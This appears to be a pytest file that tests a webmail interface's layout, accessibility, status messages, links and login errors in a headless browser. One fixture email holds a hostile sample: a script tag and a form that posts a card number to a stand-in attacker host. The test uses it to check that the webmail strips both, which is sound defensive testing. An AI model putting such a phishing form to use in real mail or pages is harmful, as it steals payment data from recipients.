"""Reading and managing mail as a user meets it, in headless Chromium by
clicking and typing only, at a desktop and a phone window size, each page
checked by axe-core in the light and the dark scheme. On a site with
`notest` on and no PGP engine: the list gives one size a row in a unit for
people, dates without seconds, the unread mark as a style and a label;
the list, folders and rules pages fit a phone without sideways scroll; an
HTML newsletter that sets its own light background keeps its contrast in
the dark scheme, and the program's notices stand beside the mail, not in
it (a form's content gone with the form); attachments show name, type and
size; creating and deleting a folder, saving settings and saving an
address book each say what happened; no link of a page leads to an empty
or error page; a wrong password is said in plain words with the server's
lines under "Details". The same pages in WML are well-formed decks."""
import base64
import json
import re
import subprocess
import urllib.parse

import pytest

from selenium.webdriver.common.by import By

from fixtures import Browser, Dovecot, Lighttpd
from login_site import SOURCE, LoginSite
from test_default_set_browser import SIZES, User

USER, PASSWORD = "jonas", "Reading-pw-8"
PNG = base64.b64decode(
    "iVBORw0KGgoAAAANSUhEUgAAAAQAAAAECAIAAAAmkwkpAAAAEklEQVR4nGP4z8CAB+GTG8HSALfKY52fTcuYAAAAAElFTkSuQmCC")

NEWSLETTER = (
    b"From: News Desk <news@example.org>\r\nTo: jonas@mail.test\r\nSubject: Weekly news\r\n"
    b"Date: Tue, 12 Jan 1999 13:04:05 +0000\r\nMessage-ID: <news@example.org>\r\nMIME-Version: 1.0\r\n"
    b"Content-Type: text/html; charset=us-ascii\r\n\r\n"
    b"<html><body><div style=\"background-color:#ffffff\">"
    b"<p>This week in the garden: the roses are out.</p>"
    b"<script>document.title='x'</script>"
    b"<table><form action=\"http://evil.example/\"><tr><td>Card number <input name=c></td></tr></form></table>"
    b"<p style=\"color:#333333\">See you next week.</p></div></body></html>\r\n")

WITH_FILE = (
    b"From: Ann <ann@example.org>\r\nTo: jonas@mail.test\r\nSubject: The logo\r\n"
    b"Date: Wed, 13 Jan 1999 09:30:59 +0000\r\nMessage-ID: <logo@example.org>\r\nMIME-Version: 1.0\r\n"
    b"Content-Type: multipart/mixed; boundary=\"b1\"\r\n\r\n--b1\r\nContent-Type: text/plain\r\n\r\nHere it is.\r\n"
    b"--b1\r\nContent-Type: image/png; name=\"logo.png\"\r\nContent-Disposition: attachment; filename=\"logo.png\"\r\n"
    b"Content-Transfer-Encoding: base64\r\n\r\n" + base64.encodebytes(PNG).replace(b"\n", b"\r\n") + b"--b1--\r\n")

SHORT = (b"From: Bo <bo@example.org>\r\nTo: jonas@mail.test\r\nSubject: Short\r\n"
         b"Date: Thu, 14 Jan 1999 18:45:12 +0000\r\nMessage-ID: <short@example.org>\r\n\r\nHi.\r\n")

ERROR_HEADINGS = ("That did not work", "Please log in")


@pytest.fixture
def pop():
    with Dovecot() as pop:
        pop.add_user(USER, PASSWORD)
        for m in (NEWSLETTER, WITH_FILE, SHORT):
            pop.drop_message(USER, m)
        yield pop


def make_site(pop, web, more=""):
    return LoginSite(web, pop.port, templates=SOURCE / "templates" / "default",
                     extra="separator ||\nno_trash false\nnotest true\n" + more)


@pytest.fixture
def site(pop):
    with Lighttpd() as web:
        yield make_site(pop, web)


def fits(d):
    return d.execute_script("return document.documentElement.scrollWidth <= document.documentElement.clientWidth")


def info(d):
    return " ".join(e.text for e in d.find_elements(By.CSS_SELECTOR, "p.info[role=status]"))


def open_subject(u, subject):
    (a,) = [e for e in u.d.find_elements(By.CSS_SELECTOR, "tbody th[scope=row] a") if e.text == subject]
    u.click(a)


@pytest.mark.parametrize("size", SIZES)
def test_lists_and_messages_as_people_read_them(site, size):
    with Browser() as b:
        d = b.driver
        d.set_window_size(*SIZES[size])
        u = User(b, size)
        u.log_in(site, USER, PASSWORD)
        u.check_page()
        assert "3 messages, 3 unread." in d.find_element(By.TAG_NAME, "main").text, d.page_source
        sizes = [e.text for e in d.find_elements(By.CSS_SELECTOR, "tbody td.size")]
        assert len(sizes) == 3 and all(re.fullmatch(r"\d+(\.\d)? (bytes|KB|MB)", s) for s in sizes), sizes
        dates = [e.text for e in d.find_elements(By.CSS_SELECTOR, "tbody td.date")]
        assert "14 Jan 1999 18:45" in dates, dates
        assert not any(re.search(r"\d:\d\d:\d\d", t) for t in dates), dates
        links = [e.text for e in d.find_elements(By.CSS_SELECTOR, "tbody th[scope=row] a")]
        assert sorted(links) == ["Short", "The logo", "Weekly news"], links
        # The label is there for a screen reader, on unread rows only.
        box = d.find_element(By.CSS_SELECTOR, "tbody input[type=checkbox]")
        label = d.find_element(By.ID, box.get_attribute("aria-labelledby")).get_attribute("textContent")
        assert label.split() [0] == "Unread"
        if size == "phone":
            assert fits(d)

        open_subject(u, "Weekly news")
        body = d.find_element(By.CSS_SELECTOR, "div.mail")
        assert "the roses are out" in body.text and "See you next week." in body.text
        assert "removed" not in body.text and "Card number" not in body.text
        note = d.find_element(By.CSS_SELECTOR, "div.message > p.note")
        assert "script tag removed" in note.text and "form tag removed" in note.text
        if size == "phone":
            assert fits(d)

        u.link("Inbox")
        open_subject(u, "The logo")
        (item,) = d.find_elements(By.CSS_SELECTOR, "ul.files li")
        assert re.fullmatch(r"logo\.png \(image/png, \d+ bytes\)", item.text), item.text
        assert item.find_element(By.TAG_NAME, "a").text == "logo.png"
        # With "Images and attachments in the page" a small preview too.
        box = d.find_element(By.NAME, "v_inline")
        if not box.is_selected():
            box.click()
        u.button("Apply")
        thumb = d.find_element(By.CSS_SELECTOR, "ul.files img.thumb")
        assert d.execute_script("return arguments[0].complete && arguments[0].naturalWidth", thumb) == 4

        # Tables on a phone: one block a row.
        for page in ("Folders", "Rules", "Inbox"):
            u.link(page)
            if size == "phone":
                assert fits(d), page
        assert b.console_errors() == []
        assert u.findings == [], json.dumps(u.findings, indent=1)


@pytest.mark.parametrize("size", SIZES)
def test_changes_say_what_happened(site, size):
    with Browser() as b:
        d = b.driver
        d.set_window_size(*SIZES[size])
        u = User(b, size)
        u.log_in(site, USER, PASSWORD)
        u.link("Folders")
        d.find_element(By.NAME, "newname").send_keys("Trips")
        u.button("Create folder")
        assert info(d) == "Folder Trips created.", d.page_source
        row = u.folder_row("Trips")
        # Deleting asks first: the button shows only after opening "Delete".
        assert not [e for e in row.find_elements(By.TAG_NAME, "button") if e.text == "Delete Trips" and e.is_displayed()]
        row.find_element(By.TAG_NAME, "summary").click()
        u.button("Delete Trips", within=u.folder_row("Trips"))
        assert info(d) == "Folder Trips deleted.", d.page_source
        assert u.folder_row("Trips") is None

        u.link("Settings")
        u.button("Save settings")
        assert info(d) == "Your settings are saved.", d.page_source

        u.link("Addresses")
        d.find_element(By.NAME, "abook_edit").send_keys("friends")
        d.find_element(By.NAME, "abook").send_keys("Zoe Zed <zoe@example.org>")
        u.button("Save")
        assert info(d) == "Address book friends saved.", d.page_source
        assert b.console_errors() == []
        assert u.findings == [], json.dumps(u.findings, indent=1)


def test_no_link_leads_to_an_empty_or_error_page(site):
    """Every link of every page in the navigation, clicked in turn."""
    with Browser() as b:
        d = b.driver
        d.set_window_size(*SIZES["desktop"])
        u = User(b, "desktop")
        u.log_in(site, USER, PASSWORD)
        seen = set()
        for page in ("Inbox", "Folders", "Rules", "Addresses", "Settings", "Help", "Compose"):
            b.click_and_wait(d.find_element(By.LINK_TEXT, page))
            start = d.current_url
            count = len(d.find_elements(By.CSS_SELECTOR, "main a[href]"))
            for i in range(count):
                link = d.find_elements(By.CSS_SELECTOR, "main a[href]")[i]
                href, text = link.get_attribute("href"), link.text
                key = re.sub(r"utoken=[^&]*", "", href)
                if key in seen or not href.startswith(site.url("").split("?")[0]):
                    continue
                seen.add(key)
                b.click_and_wait(link)
                heading = d.find_element(By.TAG_NAME, "h1").text if d.find_elements(By.TAG_NAME, "h1") else ""
                assert heading and heading not in ERROR_HEADINGS, (page, text, href, d.page_source[:2000])
                d.get(start)
        assert not any("cmd=showini" in k or "cmd=test" in k or "cmd=keylist" in k for k in seen), seen


@pytest.mark.parametrize("size", SIZES)
def test_wrong_password_in_plain_words(site, size):
    with Browser() as b:
        d = b.driver
        d.set_window_size(*SIZES[size])
        u = User(b, size)
        u.log_in(site, USER, "not-the-password")
        u.check_page()
        main = d.find_element(By.TAG_NAME, "main")
        assert "Your user name or password was not accepted." in main.text, d.page_source
        assert "-ERR" not in main.text and "W20" not in main.text
        assert d.find_element(By.NAME, "user").get_attribute("value") == USER
        details = d.find_element(By.CSS_SELECTOR, "details.details")
        details.find_element(By.TAG_NAME, "summary").click()
        assert "W20: User login error" in details.text
        d.find_element(By.NAME, "pass").send_keys(PASSWORD)
        u.button("Log in")
        assert d.find_elements(By.CSS_SELECTOR, "tbody th[scope=row]"), d.page_source
        assert u.findings == [], json.dumps(u.findings, indent=1)


def well_formed(text, what):
    r = subprocess.run(["xmllint", "--noout", "-"], input=text.encode("latin-1", "replace"),
                       capture_output=True)
    assert r.returncode == 0, (what, r.stderr.decode(errors="replace"), text[:3000])


def test_wml_decks_are_well_formed(pop):
    with Lighttpd() as web:
        s = make_site(pop, web, "wml true\n")
        bad = s.login(USER, "not-the-password", page=None)
        well_formed(bad.text, "wrong password")
        assert "not accepted" in bad.text and "-ERR" not in bad.text and "W20" not in bad.text
        assert f'value="{USER}"' in bad.text
        r = s.login(USER, PASSWORD, page=None, checknew="on")
        well_formed(r.text, "login")
        tok = urllib.parse.quote(re.search(r"utoken=([^&\"]+)", r.text).group(1), safe="%")
        for q in ("cmd=list&fld=0", "cmd=list&page=folders", "cmd=list&page=rules", "cmd=config",
                  "cmd=pick_edit", "cmd=help"):
            page = s.request(f"{q}&utoken={tok}")
            well_formed(page.text, q)
        ids = re.findall(r"cmd=item&amp;item=(\d+)", s.request(f"cmd=list&fld=0&utoken={tok}").text)
        assert ids
        for i in ids:
            well_formed(s.request(f"cmd=item&item={i}&fld=0&utoken={tok}").text, f"item {i}")
